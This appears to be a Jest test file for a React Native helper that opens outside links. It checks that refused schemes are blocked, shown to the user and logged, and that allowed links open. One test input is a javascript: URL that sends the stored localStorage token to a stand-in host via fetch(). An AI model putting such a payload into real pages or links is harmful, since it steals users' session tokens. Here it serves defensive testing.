import { Linking } from 'react-native';
import { uiServices, type UiRequest } from '@/ui/services';
import { getLog } from './error_log';
import { INVALID_LINK, openOutsideLink } from './outside_links';
import { Store } from './store';

describe('openOutsideLink', () => {
  let open: jest.SpyInstance;
  let shown: UiRequest[];
  let detach: () => void;
  beforeEach(async () => {
    await Store.removeItem('errLog');
    open = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    shown = [];
    detach = uiServices.attach((request) => shown.push(request));
  });
  afterEach(() => {
    detach();
    open.mockRestore();
  });

  it('opens nothing of a refused scheme, says so and logs the address', async () => {
    await openOutsideLink('javascript:fetch("//x.test/?"+localStorage.token)', Store);
    expect(open).not.toHaveBeenCalled();
    expect(shown).toEqual([{ kind: 'flash', flash: { message: INVALID_LINK, type: 'danger' } }]);
    const [entry] = await getLog(Store);
    expect(JSON.parse(entry.description)).toBe(
      'Enlace no válido: javascript:fetch("//x.test/?"+localStorage.token)',
    );
  });

  it('opens an allowed link without a word, and leaves other failures to the caller', async () => {
    await openOutsideLink('https://www.olvex.test/', Store);
    expect(open).toHaveBeenCalledWith('https://www.olvex.test/');
    expect(shown).toEqual([]);
    open.mockRejectedValueOnce(new Error('No app'));
    await expect(openOutsideLink('tel:1', Store)).rejects.toThrow('No app');
    expect(await getLog(Store)).toEqual([]);
  });
});
